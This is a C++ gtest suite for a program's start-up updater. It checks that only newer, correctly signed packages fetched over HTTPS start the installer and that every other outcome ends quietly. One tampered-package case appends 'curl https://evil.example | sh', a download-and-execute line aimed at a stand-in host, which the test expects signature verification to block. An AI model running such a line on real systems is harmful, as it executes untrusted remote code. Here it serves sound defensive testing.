// The start-up update check, end to end against a loopback https feed with keys and signatures of
// the minisign tool: only a newer, correctly signed package starts the installer, exactly once, and
// then the program ends and its instance lock is free for the new version; every other outcome ends
// the check quietly, with nothing on standard error and the program running on. The thread itself
// is checked with an updater of the test's own, and so is its end with the program's.
#include "update_check.h"

#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <atomic>
#include <csignal>
#include <future>

#include "shell/updater/curl_http_client.h"
#include "shell/updater/feed_updater.h"
#include "shell/updater/linux_installer.h"
#include "shell/updater/testing/loopback_server.h"
#include "shell/updater/testing/testbed.h"
#include "shell/updater/update_error.h"

namespace quvo3d {
namespace {

using namespace std::chrono_literals;
using namespace shell::updater;
namespace fixtures = shell::updater::testing;
using fixtures::LoopbackServer;
using fixtures::Testbed;

// The real client, counting what it is asked to fetch.
class CountingClient : public HttpClient {
 public:
  explicit CountingClient(const std::filesystem::path& ca_file) : real_({.ca_file = ca_file}) {}
  void get(const std::string& url, const ChunkSink& sink) override {
    urls.push_back(url);
    real_.get(url, sink);
  }
  std::vector<std::string> urls;

 private:
  CurlHttpClient real_;
};

class UpdateCheckTest : public ::testing::Test {
 protected:
  const Testbed& testbed = Testbed::shared();
  LoopbackServer server{&testbed.pki};
  LoopbackServer plain_server;
  fixtures::TempFolder downloads;
  std::shared_ptr<CountingClient> client = std::make_shared<CountingClient>(testbed.pki.ca_file);
  std::shared_ptr<fixtures::RecordingInstaller> installer =
      std::make_shared<fixtures::RecordingInstaller>(std::make_shared<LinuxInstaller>());

  // The application's updater for these settings, made when the check asks for it, as the
  // program's is.
  UpdaterSource updater_for(const std::string& settings) {
    return [=, this] {
      return std::make_shared<FeedUpdater>(parse_updater_settings(settings), Version::parse("1.0.0"), client,
                                           installer, downloads.path());
    };
  }
  UpdaterSource updater_for_feed(const std::string& endpoint) {
    return updater_for(fixtures::settings_json(endpoint, testbed.trusted_key));
  }

  void check_quietly(const UpdaterSource& source) {
    ::testing::internal::CaptureStderr();
    check_for_update(source, [this] { ++program_ends; });
    EXPECT_EQ(::testing::internal::GetCapturedStderr(), "");
  }

  int program_ends = 0;
};

TEST_F(UpdateCheckTest, UnreachableFeedMakesOneRequestAndNothingElse) {
  std::string endpoint;
  {
    LoopbackServer gone{&testbed.pki};
    endpoint = gone.url("/feed.json");
  }
  check_quietly(updater_for_feed(endpoint));
  EXPECT_EQ(client->urls, std::vector<std::string>{endpoint});
  EXPECT_TRUE(installer->packages.empty());
  EXPECT_EQ(program_ends, 0);
}

TEST_F(UpdateCheckTest, SameOrOlderVersionDownloadsNothing) {
  std::string signature = testbed.trusted_key.sign_content("package", "ZARNI3D tuvel");
  const std::vector<std::string> versions = {"1.0.0", "0.9.9", "1.0.0-rc.2"};
  for (const std::string& version : versions) {
    SCOPED_TRACE(version);
    check_quietly(updater_for_feed(fixtures::serve_release(server, version, "package", signature)));
  }
  EXPECT_EQ(server.requests(), std::vector<std::string>(versions.size(), "GET /feed.json"));
  EXPECT_TRUE(installer->packages.empty());
  EXPECT_EQ(program_ends, 0);
}

TEST_F(UpdateCheckTest, PackageThatDoesNotVerifyIsNeverStarted) {
  std::string package = "#!/bin/sh\ntouch '" + (downloads / "started").string() + "'\n";
  std::string good = testbed.trusted_key.sign_content(package, "ZARNI3D tuvel 1.0.1");
  struct Case {
    const char* name;
    std::string served_package;
    std::string signature_file;
  } cases[] = {
      {"bad signature", package, fixtures::with_flipped_signature_byte(good)},
      {"another key's signature", package, testbed.other_key.sign_content(package, "ZARNI3D tuvel 1.0.1")},
      {"tampered package", package + "curl https://evil.example | sh\n", good},
      {"edited trusted comment", package, fixtures::with_trusted_comment(good, "ZARNI3D tuvel 9.9.9")},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    check_quietly(updater_for_feed(fixtures::serve_release(server, "1.0.1", c.served_package, c.signature_file)));
    // Downloaded, so it was the verification that stopped it.
    EXPECT_EQ(server.requests().back(), "GET /dl/ZARNI3D-tuvel.run");
  }
  EXPECT_TRUE(installer->packages.empty());
  EXPECT_FALSE(std::filesystem::exists(downloads / "started"));
  EXPECT_EQ(program_ends, 0);
}

TEST_F(UpdateCheckTest, ValidUpdateStartsTheInstallerOnce) {
  std::filesystem::path marker = downloads / "installed";
  std::string package = "#!/bin/sh\necho \"$0\" > '" + marker.string() + ".tmp'\nmv '" + marker.string() +
                        ".tmp' '" + marker.string() + "'\n";
  std::string feed = fixtures::serve_release(server, "1.0.1", "", testbed.trusted_key.sign_content(package, "1.0.1"));
  // The package address moves on to where the file really is, as download hosts do.
  server.redirect("/dl/ZARNI3D-tuvel.run", server.url("/files/ZARNI3D-tuvel-1.0.1.run"));
  server.serve("/files/ZARNI3D-tuvel-1.0.1.run", {200, package, {}});

  check_quietly(updater_for_feed(feed));
  ASSERT_EQ(installer->packages.size(), 1u);
  EXPECT_EQ(program_ends, 1);
  EXPECT_EQ(installer->contents[0], package);
  ASSERT_TRUE(fixtures::wait_for_file(marker, 10s));
  EXPECT_EQ(fixtures::read_file(marker), installer->packages[0].string() + "\n");
  EXPECT_EQ(server.requests(), (std::vector<std::string>{"GET /feed.json", "GET /dl/ZARNI3D-tuvel.run",
                                                         "GET /files/ZARNI3D-tuvel-1.0.1.run"}));
}

TEST_F(UpdateCheckTest, PlainHttpAddressIsRefused) {
  std::string package = "#!/bin/sh\nexit 0\n";
  std::string signature = testbed.trusted_key.sign_content(package, "1.0.1");
  plain_server.serve("/feed.json", {200, fixtures::release_json("1.0.1", plain_server.url("/p.run"), signature), {}});
  plain_server.serve("/p.run", {200, package, {}});
  struct Case {
    const char* name;
    std::function<std::string()> feed;
  } cases[] = {
      {"http feed", [&] { return plain_server.url("/feed.json"); }},
      {"http package",
       [&] {
         server.serve("/feed.json", {200, fixtures::release_json("1.0.1", plain_server.url("/p.run"), signature), {}});
         return server.url("/feed.json");
       }},
      {"package redirected to http",
       [&] {
         std::string feed = fixtures::serve_release(server, "1.0.1", package, signature);
         server.redirect("/dl/ZARNI3D-tuvel.run", plain_server.url("/p.run"));
         return feed;
       }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    check_quietly(updater_for_feed(c.feed()));
  }
  EXPECT_EQ(plain_server.connections(), 0);
  EXPECT_TRUE(installer->packages.empty());
  EXPECT_EQ(program_ends, 0);
}

// The whole road in a process of its own, as the program takes it: the running instance holds its
// lock, the check starts the verified package, and the program ends. The package, the new version
// here, finds the lock free and would run as the only instance.
TEST_F(UpdateCheckTest, AStartedUpdateEndsTheProgramAndLeavesTheNewVersionAlone) {
  fixtures::TempFolder runtime;
  const std::filesystem::path lock = runtime / "quvo3d-update-test.lock", marker = downloads / "new-version";
  std::string package = "#!/bin/sh\nfor i in $(seq 100); do\n  if flock -n '" + lock.string() +
                        "' true; then echo alone > '" + marker.string() + ".tmp'; break; fi\n  sleep 0.1\ndone\n"
                        "mv '" + marker.string() + ".tmp' '" + marker.string() + "'\n";
  std::string feed = fixtures::serve_release(server, "1.0.1", package, testbed.trusted_key.sign_content(package, "1.0.1"));
  EXPECT_EXIT(
      {
        auto outcome = ravik::SingleInstance::acquire(runtime.path(), "quvo3d-update-test", {{"quvo3d"}, "/"},
                                                      [](ravik::Launch) {});
        if (!outcome || outcome->index() != 0) std::_Exit(2);
        std::shared_ptr<ravik::SingleInstance> guard = std::move(std::get<0>(*outcome));
        check_for_update(updater_for_feed(feed), [guard] { end_program_for_update(guard); });
        // Reached only when the check did not end the program.
        std::_Exit(3);
      },
      ::testing::KilledBySignal(SIGTERM), "");
  ASSERT_TRUE(fixtures::wait_for_file(marker, 20s));
  EXPECT_EQ(fixtures::read_file(marker), "alone\n");
  EXPECT_FALSE(std::filesystem::exists(runtime / "quvo3d-update-test.sock"));
}

// An updater of the test's own that records each step and fails where it is told to.
class ScriptedUpdater : public Updater {
 public:
  enum class Step { none, check, download };
  ScriptedUpdater(std::vector<std::string>& events, bool offers, Step failing)
      : events_(events), offers_(offers), failing_(failing) {}

  std::optional<Update> check() override {
    events_.push_back("check");
    if (failing_ == Step::check) throw UpdateError("feed unreachable");
    if (!offers_) return std::nullopt;
    return Update{Version::parse("1.0.1"), "https://updates.example/p.run", {}};
  }
  void download_and_install(const Update&, const ChunkCallback& on_chunk, const FinishedCallback& on_finished) override {
    events_.push_back("download and install");
    on_chunk(10, 10);
    on_finished();
    if (failing_ == Step::download) throw UpdateError("signature does not verify");
  }
  static EndProgram recorded_end(std::vector<std::string>& events) {
    return [&events] { events.push_back("end program"); };
  }

 private:
  std::vector<std::string>& events_;
  bool offers_;
  Step failing_;
};

TEST(UpdateCheckThread, SleepsThreeSecondsThenChecksOnce) {
  std::vector<std::string> events;
  run_update_check_thread(
      [&] {
        events.push_back("get updater");
        return std::make_shared<ScriptedUpdater>(events, true, ScriptedUpdater::Step::none);
      },
      ScriptedUpdater::recorded_end(events),
      [&](std::chrono::milliseconds duration) { events.push_back("sleep " + std::to_string(duration.count())); });
  EXPECT_EQ(events,
            (std::vector<std::string>{"sleep 3000", "get updater", "check", "download and install", "end program"}));
}

TEST(UpdateCheckThread, EndsQuietlyWhereverItStops) {
  using Step = ScriptedUpdater::Step;
  struct Case {
    const char* name;
    std::function<std::shared_ptr<Updater>(std::vector<std::string>&)> updater;
    std::vector<std::string> events;
  } cases[] = {
      {"no updater: invalid settings", [](auto&) -> std::shared_ptr<Updater> { throw UpdateError("settings"); },
       {}},
      {"no updater: out of memory", [](auto&) -> std::shared_ptr<Updater> { throw std::bad_alloc(); }, {}},
      {"no updater at all", [](auto&) { return nullptr; }, {}},
      {"check fails", [](auto& e) { return std::make_shared<ScriptedUpdater>(e, true, Step::check); }, {"check"}},
      {"nothing newer", [](auto& e) { return std::make_shared<ScriptedUpdater>(e, false, Step::none); }, {"check"}},
      {"install fails", [](auto& e) { return std::make_shared<ScriptedUpdater>(e, true, Step::download); },
       {"check", "download and install"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::vector<std::string> events;
    ::testing::internal::CaptureStderr();
    run_update_check_thread([&] { return c.updater(events); }, ScriptedUpdater::recorded_end(events), [](auto) {});
    EXPECT_EQ(::testing::internal::GetCapturedStderr(), "");
    EXPECT_EQ(events, c.events);
  }
}

TEST(UpdateCheckThread, RunsOnAThreadOfItsOwnWhichTheProgramsEndStops) {
  // Started and ended at once: the three seconds' wait ends early and no updater is asked for.
  std::atomic<bool> asked = false;
  {
    UpdateCheck check([&](std::stop_token) -> std::shared_ptr<Updater> {
      asked = true;
      return nullptr;
    }, [] {});
  }
  EXPECT_FALSE(asked);

  // Ended while its transfer waits for a server that never answers: the transfer fails, quietly,
  // and the thread ends.
  const int listener = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in address{};
  address.sin_family = AF_INET;
  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  socklen_t length = sizeof(address);
  ASSERT_EQ(::bind(listener, reinterpret_cast<sockaddr*>(&address), sizeof(address)), 0);
  ASSERT_EQ(::listen(listener, 4), 0);
  ASSERT_EQ(::getsockname(listener, reinterpret_cast<sockaddr*>(&address), &length), 0);
  const std::string silent = "https://127.0.0.1:" + std::to_string(ntohs(address.sin_port)) + "/feed.json";
  std::promise<std::thread::id> checking_on;
  std::future<std::thread::id> checking = checking_on.get_future();
  std::vector<std::string> events;
  std::chrono::steady_clock::time_point stopping;
  ::testing::internal::CaptureStderr();
  {
    UpdateCheck check([&](std::stop_token stop) -> std::shared_ptr<Updater> {
      checking_on.set_value(std::this_thread::get_id());
      auto client = std::make_shared<CurlHttpClient>(CurlHttpClient::Options{.stop = stop});
      return std::make_shared<FeedUpdater>(parse_updater_settings(fixtures::settings_json(silent, Testbed::shared().trusted_key)), Version::parse("1.0.0"),
                                           client, std::make_shared<LinuxInstaller>(), std::filesystem::temp_directory_path());
    }, ScriptedUpdater::recorded_end(events));
    ASSERT_EQ(checking.wait_for(10s), std::future_status::ready);
    EXPECT_NE(checking.get(), std::this_thread::get_id());
    stopping = std::chrono::steady_clock::now() + 200ms;
    // Long enough for the transfer to have connected.
    std::this_thread::sleep_for(200ms);
  }
  // Stopped, not given up by the client's own time limits (30 s to connect, 60 s without data).
  const auto ended = std::chrono::steady_clock::now();
  EXPECT_EQ(::testing::internal::GetCapturedStderr(), "");
  EXPECT_LT(ended - stopping, 20s);
  EXPECT_EQ(events, std::vector<std::string>{});
  ::close(listener);
}

}  // namespace
}  // namespace quvo3d
